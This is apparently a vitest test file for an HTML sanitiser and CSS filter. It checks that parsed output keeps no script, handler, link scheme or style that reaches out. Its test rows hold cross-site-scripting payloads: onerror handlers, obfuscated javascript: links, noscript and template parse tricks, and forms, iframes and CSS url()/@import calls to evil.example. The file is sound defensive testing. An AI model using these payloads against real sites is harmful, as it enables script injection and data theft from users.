/*
 * Runs hostile and harmless markup through the sanitiser and parses the result again, so the
 * checks see the elements and attributes a browser would build, not the raw string. `hostileParts`
 * lists what is still active in that tree and leans on `cssReachesOut` for styles, which is why
 * that function has a table of its own. The text escape is judged by the same parse.
 */
import { describe, expect, it } from 'vitest';
import { cssReachesOut, escapeHtml, sanitizeServerHtml } from './safe_html';

/**
 * Scripts set through innerHTML do not run, so a leftover one simply stays in the tree to be
 * counted.
 */
const parse = (html: string) => {
  const holder = document.createElement('div');
  holder.innerHTML = html;
  return holder;
};

/** Every way the drawn HTML could run, load, submit, embed or navigate. */
function hostileParts(html: string): string[] {
  const root = parse(html);
  const found: string[] = [];
  // Element types that count as hostile by merely being present, whatever their attributes say.
  const live =
    'script,iframe,frame,object,embed,form,input,button,meta,base,link,template,svg,math';
  root.querySelectorAll(live).forEach((e) => found.push(e.tagName.toLowerCase()));
  root.querySelectorAll('*').forEach((e) => {
    for (const attr of [...e.attributes]) {
      // Parsing has already decoded entities, so `JaVa&#x09;script:` arrives here with a real tab.
      // Dropping blanks and control characters and lowering the case turns it into `javascript:`,
      // much as a browser reads the scheme.
      const value = attr.value.replace(/[^\x21-\x7e]/g, '').toLowerCase();
      if (attr.name.startsWith('on')) found.push(attr.name);
      // Images are exempt because a `data:` address there draws a picture and opens no page;
      // tagName is upper case for HTML elements.
      if (/^(javascript|vbscript|data):/.test(value) && e.tagName !== 'IMG') found.push(value);
      if (attr.name === 'style' && cssReachesOut(attr.value)) found.push('style attribute');
    }
  });
  // A sheet's CSS is the element's text, which the attribute loop above does not look at.
  root.querySelectorAll('style').forEach((s) => {
    if (cssReachesOut(s.textContent ?? '')) found.push('style sheet');
  });
  return found;
}

describe('sanitizeServerHtml', () => {
  // Each row is a name for the test title and the markup. 条款 is the legitimate text around the
  // hostile part and has to survive.
  it.each([
    ['a script', '<p>条款</p><script>parent.postMessage("x","*")</script>'],
    ['an event handler', '<p>条款</p><img src="x" onerror="fetch(\'/beacon\')">'],
    ['a javascript: link', '<p>条款</p><a href="javascript:alert(1)">点此</a>'],
    [
      'a javascript: link behind blanks and case',
      '<p>条款</p><a href=" JaVa&#x09;script:alert(1)">x</a>',
    ],
    ['a data: link', '<p>条款</p><a href="data:text/html,<script>alert(1)</script>">x</a>'],
    [
      'a form',
      '<p>条款</p><form action="https://evil.example/"><input name="p"><button>提交</button></form>',
    ],
    [
      'a meta refresh',
      '<meta http-equiv="refresh" content="0;url=https://evil.example/"><p>条款</p>',
    ],
    ['a base element', '<base href="https://evil.example/"><p>条款</p>'],
    ['a style sheet link', '<link rel="stylesheet" href="https://evil.example/a.css"><p>条款</p>'],
    ['an iframe', '<p>条款</p><iframe src="https://evil.example/"></iframe>'],
    ['an object and an embed', '<p>条款</p><object data="x.swf"></object><embed src="x.swf">'],
    [
      'a style sheet with url()',
      '<style>body{background:url(https://evil.example/b)}</style><p>条款</p>',
    ],
    [
      'a style sheet with @import',
      '<style>@import "https://evil.example/a.css";</style><p>条款</p>',
    ],
    ['an escaped url()', '<style>p{background:u\\72l(https://evil.example/b)}</style><p>条款</p>'],
    ['url() split by a comment', '<p style="background:url/**/(https://evil.example/b)">条款</p>'],
    [
      'image-set() with a bare string',
      '<p style="background-image:image-set(\'https://evil.example/b\' 1x)">条款</p>',
    ],
    [
      'an svg with a script',
      '<p>条款</p><svg><script>alert(1)</script><a href="javascript:alert(1)"><text>x</text></a></svg>',
    ],
    [
      'a nested-parse trick',
      '<p>条款</p><noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>',
    ],
    ['a template', '<p>条款</p><template><img src=x onerror=alert(1)></template>'],
  ])('takes out %s and keeps the text', (_, html) => {
    const safe = sanitizeServerHtml(html);
    // Comparing the list with an empty one, instead of its length with 0, makes a failure print
    // what got through.
    expect(hostileParts(safe)).toEqual([]);
    // Without this check a sanitiser that returned an empty string would pass.
    expect(parse(safe).textContent).toContain('条款');
  });

  it('keeps headings, lists, links, pictures and harmless styles as they are', () => {
    const html =
      '<style>p{color:#333}</style><h2>1. 服务</h2><ul><li>账号</li></ul>' +
      '<p style="text-indent:2em">条款 <a href="https://tidewing.example/help">帮助</a></p>' +
      '<img src="/asset/images/a.png" alt="示意">';
    // Compared through the DOM, so a harmless difference in how the HTML is written out does not
    // fail the test.
    const safe = parse(sanitizeServerHtml(html));
    // The sheet comes first in the input, the place where it would be lost to the head without
    // FORCE_BODY.
    expect(safe.querySelector('style')?.textContent).toBe('p{color:#333}');
    expect(safe.querySelector('h2')?.textContent).toBe('1. 服务');
    expect(safe.querySelector('li')?.textContent).toBe('账号');
    expect(safe.querySelector('p')?.getAttribute('style')).toBe('text-indent:2em');
    expect(safe.querySelector('a')?.getAttribute('href')).toBe('https://tidewing.example/help');
    expect(safe.querySelector('img')?.getAttribute('src')).toBe('/asset/images/a.png');
  });
});

describe('cssReachesOut', () => {
  it.each([
    ['color: red; text-indent: 2em', false],
    ['font-family: "Noto Sans SC"', false],
    ['background: URL(x.png)', true],
    ['background: url (x.png)', true],
    ['background: \\75 rl(x.png)', true],
    ['background: u\\rl(x.png)', true],
    ['@IMPORT "a.css"', true],
    ['@font-face { font-family: a; src: local(a) }', true],
    ['background: -webkit-image-set("a.png" 1x)', true],
    ['list-style: image("a.png")', true],
    ['behavior: url(a.htc)', true],
  ])('%j: %s', (css, reaches) => {
    expect(cssReachesOut(css)).toBe(reaches);
  });
});

describe('escapeHtml', () => {
  it('leaves no markup in a text', () => {
    const text = '<img src=x onerror="a()"> & \'b\'';
    // For example `<` becomes `&#60;`, which the parser turns back into a character instead of
    // opening a tag; hence no child elements and a text equal to the input.
    const shown = parse(escapeHtml(text));
    expect(shown.children).toHaveLength(0);
    expect(shown.textContent).toBe(text);
  });
});
